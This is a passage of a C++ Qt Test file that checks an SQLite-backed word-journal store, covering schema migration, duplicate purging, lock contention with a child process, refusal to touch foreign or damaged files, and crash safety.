/*
 * Runs JournalStorage against real SQLite files in a new temporary directory for each test, and
 * checks both what the store lists and what the file holds. RawDb reads and writes the file
 * directly, beside the store. A child program started from JOURNAL_CHILD_BINARY holds locks or
 * adds in bursts from another process. LogCapture records the store's log lines, and ManualClock
 * fixes the instant that new entries take. Each test opens a store through openLoaded, which waits
 * until the store reports its load, and writes through JournalWait helpers that hand back each
 * request's answer. init resets the static busy time-out before every test, because several tests
 * change it for every store.
 */
#include "JournalWait.h"
#include "LogCapture.h"
#include "ManualClock.h"
#include "TestEnvironment.h"

#include "services/JournalStorage.h"

#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QRandomGenerator>
#include <QSet>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QtTest>

#include <sqlite3.h>

#include <csignal>
#include <sys/stat.h>
#include <memory>

namespace {

// Direct access to a journal file, the way another program (or an older
// version of this one) would have written it.
class RawDb
{
public:
    // Opens the file on its own connection, separate from any store's, so writes made here compete
    // with the store for SQLite's locks the way another program's would.
    explicit RawDb(const QString& path) { sqlite3_open(QFile::encodeName(path).constData(), &m_db); }
    // Closing releases the connection; tests put a RawDb in its own block so that the connection
    // is gone before a store opens the file.
    ~RawDb() { sqlite3_close(m_db); }

    // True when every statement in sql ran; no rows come back, so this serves for table creation,
    // inserts and transaction control.
    bool exec(const QByteArray& sql) { return sqlite3_exec(m_db, sql.constData(), nullptr, nullptr, nullptr) == SQLITE_OK; }

    QStringList column(const QByteArray& sql)
    {
        QStringList values;
        sqlite3_stmt* stmt = nullptr;
        if (sqlite3_prepare_v2(m_db, sql.constData(), -1, &stmt, nullptr) == SQLITE_OK) {
            while (sqlite3_step(stmt) == SQLITE_ROW) {
                const auto* text = reinterpret_cast<const char*>(sqlite3_column_text(stmt, 0));
                // A NULL cell becomes the literal "<null>" so that a test can tell it apart from
                // an empty string.
                values << (text ? QString::fromUtf8(text) : QStringLiteral("<null>"));
            }
        }
        // Finalizing a null statement is a no-op in SQLite, so this also runs when the prepare
        // failed and left stmt null; that case gives an empty list.
        sqlite3_finalize(stmt);
        return values;
    }
    // First row's first cell, or an empty string when the query returned no rows.
    QString value(const QByteArray& sql) { return column(sql).value(0); }

    // A row of the current schema; "-" as source stands for NULL.
    void insert(const QString& id, const QString& word, const QString& definition, const QString& pos,
                const QString& example, double date, const QString& notes, const QString& source)
    {
        // Binds in the eight-column order of the current schema: five texts, the date as a real,
        // notes, then source.
        sqlite3_stmt* stmt = nullptr;
        sqlite3_prepare_v2(m_db, "INSERT INTO word_entries VALUES (?, ?, ?, ?, ?, ?, ?, ?)", -1, &stmt, nullptr);
        // SQLite numbers its parameters from 1.
        int i = 1;
        for (const QString& text : {id, word, definition, pos, example}) {
            // SQLITE_TRANSIENT makes SQLite copy the text, which is needed because the QByteArray
            // from toUtf8() is a temporary that is destroyed at the end of this statement.
            sqlite3_bind_text(stmt, i++, text.toUtf8().constData(), -1, SQLITE_TRANSIENT);
        }
        sqlite3_bind_double(stmt, i++, date);
        sqlite3_bind_text(stmt, i++, notes.toUtf8().constData(), -1, SQLITE_TRANSIENT);
        // "-" binds NULL while an empty string binds '', so a test can store either form of "no
        // source".
        if (source == QLatin1String("-")) {
            sqlite3_bind_null(stmt, i);
        } else {
            sqlite3_bind_text(stmt, i, source.toUtf8().constData(), -1, SQLITE_TRANSIENT);
        }
        // A single step runs the insert.
        sqlite3_step(stmt);
        sqlite3_finalize(stmt);
    }

private:
    sqlite3* m_db = nullptr;
};

// Reads a file from the test data directory as UTF-8; here this is an SQL script passed to
// RawDb::exec.
QString readFixture(const QString& name)
{
    QFile file(TestEnvironment::dataDir() + '/' + name);
    file.open(QIODevice::ReadOnly);
    return QString::fromUtf8(file.readAll());
}

// Constructs the store and spins the event loop for up to 5 seconds until hasLoaded is true, so
// the test sees the listed rows.
std::unique_ptr<JournalStorage> openLoaded(const QString& path)
{
    auto storage = std::make_unique<JournalStorage>(path);
    if (!QTest::qWaitFor([&] { return storage->hasLoaded(); }, 5000)) {
        // On time-out this only warns and still returns the store, so the test's own checks report
        // what is missing.
        qWarning("journal did not publish its load");
    }
    return storage;
}

// Part of speech "noun", empty example and notes, and no source unless one is given; entries made
// under a ManualClock take its instant, as storedFormAndReload relies on.
WordEntry entryWith(const QString& word, const QString& definition, std::optional<QString> source = std::nullopt)
{
    return WordEntry::make(word, definition, QStringLiteral("noun"), QString(), QString(), std::move(source));
}

// Keeps list order, so a comparison checks the order as well as the words.
QStringList words(const QList<WordEntry>& entries)
{
    QStringList list;
    for (const WordEntry& e : entries) {
        list << e.word;
    }
    return list;
}

} // namespace

// Each slot is one Qt Test case; a slot with a _data partner runs once for each row of that table.
class TestJournalStorage : public QObject
{
    Q_OBJECT

private slots:
    // Qt Test calls init before every test function and before each of its data rows.
    void init();

    void freshFileIsCreatedThenOnlyOpened();
    void sevenColumnFileGainsSourceAndKeepsItsRows();
    void purgeAtLoad_data();
    void purgeAtLoad();
    void duplicateRuleComparesWordAndDefinitionIgnoringCase();
    void storedFormAndReload();
    void updateKeepsDateAndDeleteRemoves();
    void blankEntryIsListedFirstAtOnce();
    void entriesWithTheSameInstantKeepAppendOrder();
    void writesDuringTheStartupLoadStayListed();
    void fileThatIsNotSQLiteIsReportedAndKept();
    void folderThatCannotBeMadeFailsEveryAdd();
    void fileLockedByAnotherProcessFailsThenRecovers();
    void lockedAtStartShowsItsRowsOnceItOpens_data();
    void lockedAtStartShowsItsRowsOnceItOpens();
    void foreignTableIsReportedAndLeftAsItIs_data();
    void foreignTableIsReportedAndLeftAsItIs();
    void killedInABurstOfAddsLosesNothingReported();
    void damagedPageIsReportedAndNeverWritten();
    void writeWaitsForAShortLockOfAnotherProgram();
    void writesUnderAHeldLockFailAndSaySo();
    void threadAnswersWhileTheFileIsLocked_data();
    void threadAnswersWhileTheFileIsLocked();
    void filesAreTheUsersAlone_data();
    void filesAreTheUsersAlone();

    void csvField_data();
    void csvField();
    void csvTextLayout();
    void csvReadsBackCellForCellInPython();

private:
    // Another program holding an exclusive lock on the journal until its
    // stdin closes (extra: the milliseconds it holds on after that).
    std::unique_ptr<QProcess> lockFile(const QStringList& extra = {});

    // Recreated in init, so every test starts with no journal.db and no leftovers from the test
    // before it.
    std::unique_ptr<QTemporaryDir> m_dir;
    // The path is inside this test's temporary directory; the name defaults to the journal file.
    QString path(const QString& name = QStringLiteral("journal.db")) const { return m_dir->filePath(name); }
};

void TestJournalStorage::init()
{
    // Replacing the pointer destroys the previous directory along with its files.
    m_dir = std::make_unique<QTemporaryDir>();
    QVERIFY(m_dir->isValid());
    // The busy time-out is static and shared by every store, so a value that a test lowered or
    // raised must not carry into the next test.
    JournalStorage::setBusyTimeoutMs(JournalStorage::defaultBusyTimeoutMs);
}

// The child is started with "lock", the journal path and any extra arguments; the lock lasts until
// the test closes the child's stdin. The result is null if the child fails to start or never
// reports the lock within 30 seconds.
std::unique_ptr<QProcess> TestJournalStorage::lockFile(const QStringList& extra)
{
    auto locker = std::make_unique<QProcess>();
    locker->start(QStringLiteral(JOURNAL_CHILD_BINARY), QStringList{"lock", path()} + extra);
    if (!locker->waitForStarted()) {
        return nullptr;
    }
    QByteArray output;
    // Output is accumulated because each read returns only what has arrived since the last read,
    // and "locked" can arrive split across reads.
    if (!QTest::qWaitFor([&] { return (output += locker->readAllStandardError()).contains("locked"); }, 30000)) {
        return nullptr;
    }
    return locker;
}

void TestJournalStorage::freshFileIsCreatedThenOnlyOpened()
{
    // Two folders that do not exist yet, so the store has to make them before it can create the
    // file.
    const QString file = m_dir->filePath(QStringLiteral("Quillomarch/nested/journal.db"));
    {
        LogCapture log;
        auto storage = openLoaded(file);
        QVERIFY(QFileInfo::exists(file));
        QVERIFY(storage->entries().isEmpty());
        // The first open logs the table creation and the added source column.
        QCOMPARE(log.lines(),
                 QStringList({"Table created successfully", "JournalStorage: ✅ Added source column"}));
    }
    RawDb raw(file);
    QCOMPARE(raw.column("SELECT name FROM pragma_table_info('word_entries')"),
             QStringList({"id", "word", "definition", "part_of_speech", "example", "date_looked_up", "notes",
                          "source"}));
    LogCapture log;
    auto again = openLoaded(file);
    // A second open of the same file logs only the creation line, so the source column is added
    // once and never tried again.
    QCOMPARE(log.lines(), QStringList({"Table created successfully"}));
}

void TestJournalStorage::sevenColumnFileGainsSourceAndKeepsItsRows()
{
    {
        RawDb raw(path());
        // The fixture script builds a journal whose table has no source column.
        QVERIFY(raw.exec(readFixture(QStringLiteral("journal-seven-columns.sql")).toUtf8()));
    }
    LogCapture log;
    auto storage = openLoaded(path());
    // Opening the older table adds the missing column in place.
    QVERIFY(log.contains(QStringLiteral("JournalStorage: ✅ Added source column")));

    // The row with an unreadable id is neither shown nor touched.
    QCOMPARE(words(storage->entries()), QStringList({"ephemeral", "serendipity"}));
    // The list puts the newest entry first, so "ephemeral" is the newer of the two readable rows.
    const WordEntry& ephemeral = storage->entries().at(0);
    QCOMPARE(ephemeral.id, QUuid::fromString(QStringLiteral("7A1D2E3F-0000-4000-8000-000000000001")));
    QCOMPARE(ephemeral.example, QString(""));
    QCOMPARE(ephemeral.notes, QString(""));
    // The stored date comes back as milliseconds since the epoch, with the fraction of the second
    // kept.
    QCOMPARE(ephemeral.dateLookedUp.toMSecsSinceEpoch(), Q_INT64_C(1700000100250));
    QVERIFY(!ephemeral.source.has_value());
    QCOMPARE(storage->entries().at(1).notes, QStringLiteral("met in a novel"));
    RawDb raw(path());
    // The file still holds all three rows, including the one that is not listed.
    QCOMPARE(raw.value("SELECT count(*) FROM word_entries"), QStringLiteral("3"));
}

// Rows are "id|word|definition|pos|example|date|notes|source"; the load keeps
// the newest of rows a user could not tell apart and nothing else.
void TestJournalStorage::purgeAtLoad_data()
{
    // Each string in rows is split on '|' into the eight columns, and each date is a number of
    // seconds.
    QTest::addColumn<QStringList>("rows");
    // Expected ids in list order; dates grow from a to c, so the newest is listed first.
    QTest::addColumn<QStringList>("listedIds");
    // How many rows the load deletes and reports in its one "Removed" line.
    QTest::addColumn<int>("removed");

    const QString a = "A0000000-0000-4000-8000-000000000001";
    const QString b = "B0000000-0000-4000-8000-000000000002";
    const QString c = "C0000000-0000-4000-8000-000000000003";

    // Two rows alike in every column except id and date: the older, a, is the one deleted.
    QTest::newRow("identical rows: the newer stays")
        << QStringList{a + "|cat|A small animal.|noun|The cat sat.|100|pet|NOAD",
                       b + "|cat|A small animal.|noun|The cat sat.|200|pet|NOAD"}
        << QStringList{b} << 1;
    QTest::newRow("word and definition differ only in letter case")
        << QStringList{a + "|Cat|A SMALL animal.|noun||100||NOAD", b + "|cat|a small animal.|noun||200||NOAD"}
        << QStringList{b} << 1;
    // a's "-" binds NULL and b's empty field binds '', and the load still counts the two rows as
    // one.
    QTest::newRow("empty and missing source are the same")
        << QStringList{a + "|cat|A small animal.|noun||100||-", b + "|cat|A small animal.|noun||200||"}
        << QStringList{b} << 1;
    // Unlike the add rule, which looks only at word and definition, the load keeps rows whose
    // notes differ.
    QTest::newRow("different notes are kept")
        << QStringList{a + "|cat|A small animal.|noun||100|first|NOAD", b + "|cat|A small animal.|noun||200|second|NOAD"}
        << QStringList{b, a} << 0;
    QTest::newRow("different example, source or part of speech are kept")
        << QStringList{a + "|cat|A small animal.|noun|one|100||NOAD", b + "|cat|A small animal.|noun||200||AI",
                       c + "|cat|A small animal.|verb||300||NOAD"}
        << QStringList{c, b, a} << 0;
    // Rows with empty word and definition are never merged, whatever their other columns hold.
    QTest::newRow("blank rows are never copies")
        << QStringList{a + "|||||100||", b + "|||||200||", c + "|||||300|my note|"} << QStringList{c, b, a} << 0;
    // An empty definition also keeps two rows that share a word.
    QTest::newRow("a word still waiting for its definition is kept")
        << QStringList{a + "|cat||||100||", b + "|cat||||200||"} << QStringList{b, a} << 0;
}

void TestJournalStorage::purgeAtLoad()
{
    QFETCH(QStringList, rows);
    QFETCH(QStringList, listedIds);
    QFETCH(int, removed);

    { openLoaded(path()); }
    {
        RawDb raw(path());
        for (const QString& row : rows) {
            const QStringList f = row.split('|');
            // The sixth field goes in as a real date and the eighth is the source, where "-" means
            // NULL.
            raw.insert(f[0], f[1], f[2], f[3], f[4], f[5].toDouble(), f[6], f[7]);
        }
    }
    LogCapture log;
    auto storage = openLoaded(path());
    QStringList ids;
    for (const WordEntry& e : storage->entries()) {
        ids << JournalStorage::idText(e.id);
    }
    QCOMPARE(ids, listedIds);
    // Only lines that start with "JournalStorage: Removed" count; when nothing is removed, there
    // must be no such line at all.
    const QStringList purgeLines = log.linesStartingWith(QStringLiteral("JournalStorage: Removed"));
    QCOMPARE(purgeLines, removed ? QStringList{QStringLiteral("JournalStorage: Removed %1 duplicate entries").arg(removed)}
                                 : QStringList{});
    RawDb raw(path());
    // Rows that are not listed are deleted from the file too, so the file's count equals the
    // list's size.
    QCOMPARE(raw.value("SELECT count(*) FROM word_entries").toInt(), listedIds.size());
}

void TestJournalStorage::duplicateRuleComparesWordAndDefinitionIgnoringCase()
{
    auto storage = openLoaded(path());
    // A first add under the time-out that init set.
    QCOMPARE(JournalWait::add(*storage, entryWith("Ubiquitous", "Found everywhere.", "NOAD")), JournalAddResult::stored);

    LogCapture log;
    // Word and definition differ only in letter case, and the source differs entirely; this still
    // counts as a duplicate.
    const WordEntry again = entryWith("uBIQUITOUS", "FOUND everywhere.", "AI");
    QCOMPARE(JournalWait::add(*storage, again), JournalAddResult::duplicate);
    QVERIFY(log.contains("JournalStorage: ⚠️ 'uBIQUITOUS' with same definition already exists, skipping duplicate"));

    // The same word with another definition is a different entry.
    QCOMPARE(JournalWait::add(*storage, entryWith("Ubiquitous", "Present in many places.")), JournalAddResult::stored);
    // No trimming: a trailing blank makes another word.
    QCOMPARE(JournalWait::add(*storage, entryWith("Ubiquitous ", "Found everywhere.")), JournalAddResult::stored);
    // Three stored entries; the duplicate reached neither the list nor the file.
    QCOMPARE(storage->entries().size(), 3);
    RawDb raw(path());
    QCOMPARE(raw.value("SELECT count(*) FROM word_entries"), QStringLiteral("3"));
}

void TestJournalStorage::storedFormAndReload()
{
    // Every entry made while the clock exists takes its instant, here a fixed number of
    // milliseconds.
    ManualClock clock(QDateTime::fromMSecsSinceEpoch(Q_INT64_C(1765704580123), Qt::UTC));
    WordEntry withoutSource = entryWith("lucid", "Clear and easy to understand.");
    withoutSource.example = "a lucid account";
    // quell is made one second later, so it is listed before lucid.
    clock.advance(1000);
    const WordEntry withSource = entryWith("quell", "To put an end to.", "Wiktionary");
    {
        auto storage = openLoaded(path());
        LogCapture log;
        QCOMPARE(JournalWait::add(*storage, withoutSource), JournalAddResult::stored);
        QCOMPARE(JournalWait::add(*storage, withSource), JournalAddResult::stored);
        // The first three log lines belong to the first add, in this order.
        QCOMPARE(log.lines().mid(0, 3),
                 QStringList({"JournalStorage: addEntry() called for word: 'lucid'",
                              "JournalStorage: ✅ Entry saved to database: 'lucid'",
                              "JournalStorage: ✅ Entry added to list. Total entries: 1"}));
        // Newest first, straight after the adds return.
        QCOMPARE(words(storage->entries()), QStringList({"quell", "lucid"}));
    }
    RawDb raw(path());
    const QString idText = JournalStorage::idText(withoutSource.id);
    // The id is stored as uppercase text of 36 characters: 32 hex digits and 4 hyphens, with no
    // braces.
    QCOMPARE(idText, idText.toUpper());
    QCOMPARE(idText.size(), 36);
    QCOMPARE(raw.column("SELECT id FROM word_entries WHERE word = 'lucid'"), QStringList{idText});
    // The date is stored as REAL seconds: the clock's 1765704580123 ms becomes 1765704580.123.
    QCOMPARE(raw.value("SELECT typeof(date_looked_up) FROM word_entries WHERE word = 'lucid'"), QStringLiteral("real"));
    QCOMPARE(raw.value("SELECT date_looked_up = 1765704580.123 FROM word_entries WHERE word = 'lucid'"),
             QStringLiteral("1"));
    // quote() shows that "no source" is stored as an empty string rather than NULL.
    QCOMPARE(raw.value("SELECT quote(source) FROM word_entries WHERE word = 'lucid'"), QStringLiteral("''"));

    // Opening a second store while the first is gone reads back exactly what was written.
    auto reopened = openLoaded(path());
    QCOMPARE(words(reopened->entries()), QStringList({"quell", "lucid"}));
    const WordEntry lucid = reopened->entries().at(1);
    QCOMPARE(lucid.id, withoutSource.id);
    QCOMPARE(lucid.example, QStringLiteral("a lucid account"));
    QCOMPARE(lucid.dateLookedUp, withoutSource.dateLookedUp);
    // On reload the empty stored source reads as no source.
    QVERIFY(!lucid.source.has_value());
    QCOMPARE(reopened->entries().at(0).source, std::optional<QString>("Wiktionary"));
}

void TestJournalStorage::updateKeepsDateAndDeleteRemoves()
{
    auto storage = openLoaded(path());
    const WordEntry first = entryWith("terse", "Brief.");
    const WordEntry second = entryWith("verbose", "Wordy.");
    JournalWait::add(*storage, first);
    JournalWait::add(*storage, second);

    // The edit starts from the listed copy of the entry.
    WordEntry edited = *storage->entry(first.id);
    edited.definition = "Sparing in words; brief.";
    edited.notes = "opposite of verbose";
    edited.source = std::nullopt;
    edited.dateLookedUp = QDateTime::fromSecsSinceEpoch(5); // never written
    QVERIFY(JournalWait::update(*storage, edited));
    QCOMPARE(storage->entry(first.id)->definition, QStringLiteral("Sparing in words; brief."));
    // The update writes the new definition but keeps the date that the entry first had.
    QCOMPARE(storage->entry(first.id)->dateLookedUp, first.dateLookedUp);

    QVERIFY(JournalWait::remove(*storage, second.id));
    QCOMPARE(words(storage->entries()), QStringList({"terse"}));

    // Updating a row that is gone changes neither the file nor the list.
    WordEntry ghost = second;
    ghost.word = "ghost";
    // The return value is not checked; only the effect on the list is.
    JournalWait::update(*storage, ghost);
    QCOMPARE(words(storage->entries()), QStringList({"terse"}));

    // A second store opened while the first is still alive reads the file the first one wrote.
    auto reopened = openLoaded(path());
    QCOMPARE(reopened->entries().size(), 1);
    QCOMPARE(reopened->entries().at(0).notes, QStringLiteral("opposite of verbose"));
    // The date the update was handed was never written to the file.
    QCOMPARE(reopened->entries().at(0).dateLookedUp, first.dateLookedUp);
}

void TestJournalStorage::blankEntryIsListedFirstAtOnce()
{
    auto storage = openLoaded(path());
    JournalWait::add(*storage, entryWith("older", "Made before."));
    LogCapture log;
    // Returns the new entry, or none on failure.
    const std::optional<WordEntry> made = JournalWait::addBlank(*storage);
    QVERIFY(made);
    const WordEntry blank = *made;
    QCOMPARE(storage->entries().size(), 2);
    // The blank entry is at the head of the list as soon as the call returns.
    QCOMPARE(storage->entries().at(0).id, blank.id);
    QVERIFY(log.contains("JournalStorage: ✅ Blank entry created"));
    RawDb raw(path());
    // quote() of each of the three columns gives '', so the concatenation is six apostrophes:
    // word, notes and source are empty strings, not NULL.
    QCOMPARE(raw.value("SELECT quote(word) || quote(notes) || quote(source) FROM word_entries WHERE id = '" +
                       JournalStorage::idText(blank.id).toLatin1() + "'"),
             QStringLiteral("''''''"));
}

void TestJournalStorage::entriesWithTheSameInstantKeepAppendOrder()
{
    // A clock that does not move by itself, so the first two adds share one instant.
    ManualClock clock;
    auto storage = openLoaded(path());
    JournalWait::add(*storage, entryWith("one", "1"));
    JournalWait::add(*storage, entryWith("two", "2"));
    // One millisecond later than the first two.
    clock.advance(1);
    JournalWait::add(*storage, entryWith("newest", "3"));
    JournalWait::add(*storage, entryWith("three", "4"));
    // A later instant goes first, while entries sharing an instant keep the order in which they
    // were added: newest before three, one before two.
    QCOMPARE(words(storage->entries()), QStringList({"newest", "three", "one", "two"}));
}

// A write that lands while the load is between its select and its
// publication must still be listed once the load has published.
void TestJournalStorage::writesDuringTheStartupLoadStayListed()
{
    {
        // The first open creates the table, and the store is destroyed at the end of the
        // statement.
        openLoaded(path());
        RawDb raw(path());
        // One transaction makes 2000 inserts fast; the rows make each later load long enough for
        // writes to land inside it.
        raw.exec("BEGIN");
        for (int i = 0; i < 2000; ++i) {
            raw.insert(QUuid::createUuid().toString(QUuid::WithoutBraces).toUpper(), QStringLiteral("w%1").arg(i),
                       "d", "noun", "", 1000 + i, "", "");
        }
        raw.exec("COMMIT");
    }
    // Each round opens a new store, and the add and the blank are made before its load has
    // published, so the write can fall inside the load.
    for (int round = 0; round < 15; ++round) {
        JournalStorage storage(path());
        const WordEntry added = entryWith(QStringLiteral("added%1").arg(round), "during the load");
        QCOMPARE(JournalWait::add(storage, added), JournalAddResult::stored);
        // value() throws if no blank entry was made, which fails the test.
        const WordEntry blank = JournalWait::addBlank(storage).value();
        QTRY_VERIFY(storage.hasLoaded());
        // Delivers any queued list change before the entries are counted.
        QCoreApplication::processEvents();
        int count = 0;
        for (const WordEntry& e : storage.entries()) {
            // Each id is counted as often as it is listed, so a row listed twice gives a count
            // above 2.
            count += (e.id == added.id) + (e.id == blank.id);
        }
        QCOMPARE(count, 2);
        // Every earlier round's two rows stay in the file: round 0 expects 2002 and round 14
        // expects 2030.
        QCOMPARE(storage.entries().size(), 2000 + 2 * (round + 1));
    }
}

void TestJournalStorage::fileThatIsNotSQLiteIsReportedAndKept()
{
    // A fixture that is not an SQLite file; its bytes are kept to prove that nothing writes to it.
    const QString fixture = TestEnvironment::dataDir() + "/journal-not-sqlite.db";
    QVERIFY(QFile::copy(fixture, path()));
    QFile original(fixture);
    QVERIFY(original.open(QIODevice::ReadOnly));
    const QByteArray bytes = original.readAll();
    {
        LogCapture log;
        auto storage = openLoaded(path());
        QVERIFY(log.contains("CREATE TABLE statement could not be prepared: file is not a database"));
        QVERIFY(storage->entries().isEmpty());
        // The failure message names SQLite's error and says the file was not touched.
        QCOMPARE(storage->openFailure().value_or(QString()),
                 QStringLiteral("The journal could not be opened (file is not a database); the file was left "
                                "untouched."));
        log.clear();
        QCOMPARE(JournalWait::add(*storage, entryWith("kept", "Not lost.")), JournalAddResult::failed);
        // The log's first line is skipped; the next two give the failed prepare and SQLite's
        // message.
        QCOMPARE(log.lines().mid(1), QStringList({"JournalStorage: ❌ Failed to prepare insert. Result: 26",
                                                  "JournalStorage: Error: file is not a database"}));
        // A blank entry cannot be made either, and nothing is listed.
        QVERIFY(!JournalWait::addBlank(*storage));
        QVERIFY(storage->entries().isEmpty());
    }
    QFile after(path());
    QVERIFY(after.open(QIODevice::ReadOnly));
    // The file is byte for byte what the fixture was.
    QCOMPARE(after.readAll(), bytes);
}

void TestJournalStorage::folderThatCannotBeMadeFailsEveryAdd()
{
    // A plain file named "file" stands where a folder is needed, so the folders for the journal
    // cannot be made.
    QFile blocker(path(QStringLiteral("file")));
    QVERIFY(blocker.open(QIODevice::WriteOnly));
    blocker.close();
    LogCapture log;
    auto storage = openLoaded(path(QStringLiteral("file/Quillomarch/journal.db")));
    // The only log line is the open error; no table step runs.
    QCOMPARE(log.lines(), QStringList({"Error opening database: unable to open database file"}));
    QVERIFY(!storage->isOpen());
    QCOMPARE(JournalWait::add(*storage, entryWith("word", "def")), JournalAddResult::failed);
    // Every add after that fails at the prepare, with SQLite's message logged after it.
    QVERIFY(log.contains("JournalStorage: ❌ Failed to prepare insert. Result: 14"));
    QVERIFY(log.contains("JournalStorage: Error: unable to open database file"));
    // An update of an entry that was never stored also fails on a store that is not open.
    QVERIFY(!JournalWait::update(*storage, entryWith("word", "def")));
}

void TestJournalStorage::fileLockedByAnotherProcessFailsThenRecovers()
{
    // A short busy time-out makes each write under the lock fail quickly instead of waiting.
    JournalStorage::setBusyTimeoutMs(100);
    {
        auto storage = openLoaded(path());
        JournalWait::add(*storage, entryWith("before", "Saved before the lock."));
    }
    QProcess locker;
    locker.start(QStringLiteral(JOURNAL_CHILD_BINARY), {"lock", path()});
    QVERIFY(locker.waitForStarted());
    QByteArray lockerOutput;
    // Waits until the child reports that it holds the lock, gathering its stderr so that a failure
    // shows what it printed.
    QTRY_VERIFY2((lockerOutput += locker.readAllStandardError()).contains("locked"), lockerOutput.constData());

    LogCapture log;
    auto storage = openLoaded(path());
    // The open fails at the table creation step because of the lock.
    QVERIFY(log.contains("CREATE TABLE statement could not be prepared: database is locked"));
    QCOMPARE(JournalWait::add(*storage, entryWith("during", "Saved during the lock.")), JournalAddResult::failed);
    QVERIFY(log.contains("JournalStorage: Error: database is locked"));

    // Closing stdin makes the child let go and exit.
    locker.closeWriteChannel();
    QVERIFY(locker.waitForFinished());
    // The add itself opens the file again, with no reopen by hand.
    QCOMPARE(JournalWait::add(*storage, entryWith("after", "Saved after the lock.")), JournalAddResult::stored);
    RawDb raw(path());
    // Ordered by date, the file holds no row from the add made under the lock.
    QCOMPARE(raw.column("SELECT word FROM word_entries ORDER BY date_looked_up"), QStringList({"before", "after"}));
}

void TestJournalStorage::lockedAtStartShowsItsRowsOnceItOpens_data()
{
    // The existing comment names the second path; reopen() is JournalWait's wrapper around the
    // store's own retry.
    QTest::addColumn<bool>("byAdd"); // else by reopen(), as when the tab is shown
    QTest::newRow("tab shown again") << false;
    QTest::newRow("an add") << true;
}

// Another program held the file when the app started: its rows are not lost
// from view for the session, and nothing is written while it cannot be opened.
void TestJournalStorage::lockedAtStartShowsItsRowsOnceItOpens()
{
    QFETCH(bool, byAdd);
    JournalStorage::setBusyTimeoutMs(100);
    {
        auto storage = openLoaded(path());
        // Thirty rows saved before the lock, which the locked start must not lose from view.
        for (int i = 0; i < 30; ++i) {
            JournalWait::add(*storage, entryWith(QStringLiteral("word%1").arg(i), QStringLiteral("Saved before.")));
        }
    }
    QProcess locker;
    locker.start(QStringLiteral(JOURNAL_CHILD_BINARY), {"lock", path()});
    QVERIFY(locker.waitForStarted());
    QByteArray lockerOutput;
    QTRY_VERIFY2((lockerOutput += locker.readAllStandardError()).contains("locked"), lockerOutput.constData());

    auto storage = openLoaded(path());
    // Under the lock nothing is listed, and the failure is reported.
    QVERIFY(storage->entries().isEmpty());
    QCOMPARE(storage->openFailure().value_or(QString()),
             QStringLiteral("The journal could not be opened (database is locked); the file was left untouched."));
    // The spy is attached after the first failure, so it counts only the changes that come later.
    QSignalSpy failureChanged(storage.get(), &JournalStorage::openFailureChanged);
    JournalWait::reopen(*storage); // still locked: still failed, and says nothing new
    QVERIFY(storage->openFailure());
    QCOMPARE(failureChanged.count(), 0);

    locker.closeWriteChannel();
    QVERIFY(locker.waitForFinished());
    // Either path tries the open again once the lock is gone.
    if (byAdd) {
        QCOMPARE(JournalWait::add(*storage, entryWith("after", "Saved after the lock.")), JournalAddResult::stored);
    } else {
        JournalWait::reopen(*storage);
    }
    QVERIFY(!storage->openFailure());
    // Clearing the failure emits exactly one change.
    QCOMPARE(failureChanged.count(), 1);
    // QTRY because the rows may be published only after the call has returned; the add brings the
    // count to 31.
    QTRY_COMPARE(storage->entries().size(), byAdd ? 31 : 30);
    // The last listed entry is also found by id, so the lookup agrees with the list.
    QVERIFY(storage->entry(storage->entries().last().id));
}

void TestJournalStorage::foreignTableIsReportedAndLeftAsItIs_data()
{
    QTest::addColumn<QByteArray>("createTable");
    QTest::addColumn<QByteArray>("insertRow");
    // A word_entries table with columns of its own.
    QTest::newRow("other columns") << QByteArray("CREATE TABLE word_entries (id INTEGER PRIMARY KEY, text TEXT)")
                                   << QByteArray("INSERT INTO word_entries VALUES (7, 'theirs')");
    // The journal's columns plus one extra column.
    QTest::newRow("ours and one more")
        << QByteArray("CREATE TABLE word_entries (id TEXT PRIMARY KEY, word TEXT NOT NULL, definition TEXT NOT NULL, "
                      "part_of_speech TEXT NOT NULL, example TEXT, date_looked_up REAL NOT NULL, notes TEXT, "
                      "rating INTEGER NOT NULL)")
        << QByteArray("INSERT INTO word_entries VALUES ('A', 'w', 'd', 'noun', '', 1.0, '', 5)");
    // The journal's columns without date_looked_up.
    QTest::newRow("ours without the date")
        << QByteArray("CREATE TABLE word_entries (id TEXT PRIMARY KEY, word TEXT NOT NULL, definition TEXT NOT NULL, "
                      "part_of_speech TEXT NOT NULL, example TEXT, notes TEXT)")
        << QByteArray("INSERT INTO word_entries VALUES ('A', 'w', 'd', 'noun', '', '')");
}

// Only the app's own table is ever migrated; a file whose word_entries is
// someone else's stays byte for byte as it was.
void TestJournalStorage::foreignTableIsReportedAndLeftAsItIs()
{
    QFETCH(QByteArray, createTable);
    QFETCH(QByteArray, insertRow);
    {
        RawDb raw(path());
        QVERIFY(raw.exec(createTable));
        // The table and its row are written from outside, before any store sees the file.
        QVERIFY(raw.exec(insertRow));
    }
    QFile file(path());
    QVERIFY(file.open(QIODevice::ReadOnly));
    // The file's bytes before any store opens it.
    const QByteArray before = file.readAll();
    file.close();
    {
        LogCapture log;
        auto storage = openLoaded(path());
        QVERIFY(storage->entries().isEmpty());
        QCOMPARE(storage->openFailure().value_or(QString()),
                 QStringLiteral("The journal could not be opened (its word_entries table is not a journal's); the "
                                "file was left untouched."));
        // No migration is attempted on the foreign table.
        QVERIFY(!log.contains("JournalStorage: ✅ Added source column"));
        // Every kind of write is refused while the open has failed.
        QCOMPARE(JournalWait::add(*storage, entryWith("word", "A definition.")), JournalAddResult::failed);
        QVERIFY(!JournalWait::addBlank(*storage));
        QVERIFY(!JournalWait::update(*storage, entryWith("word", "A definition.")));
    }
    QVERIFY(file.open(QIODevice::ReadOnly));
    // The file is unchanged byte for byte.
    QCOMPARE(file.readAll(), before);
}

// Every add that reported "stored" before the kill is in the file, and the
// file is whole.
void TestJournalStorage::killedInABurstOfAddsLosesNothingReported()
{
    { openLoaded(path()); }
    QProcess child;
    // The child adds up to 100000 entries and prints "stored <id>" on stderr for each add that its
    // store reported as stored.
    child.start(QStringLiteral(JOURNAL_CHILD_BINARY), {"add", path(), "100000"});
    QVERIFY(child.waitForStarted());
    QByteArray reported;
    QElapsedTimer timer;
    timer.start();
    // Reads until at least 150 adds are reported or 30 seconds pass.
    while (reported.count("stored ") < 150 && timer.elapsed() < 30000) {
        child.waitForReadyRead(100);
        reported += child.readAllStandardError();
    }
    ::kill(pid_t(child.processId()), SIGKILL);
    QVERIFY(child.waitForFinished());
    QCOMPARE(child.exitStatus(), QProcess::CrashExit);
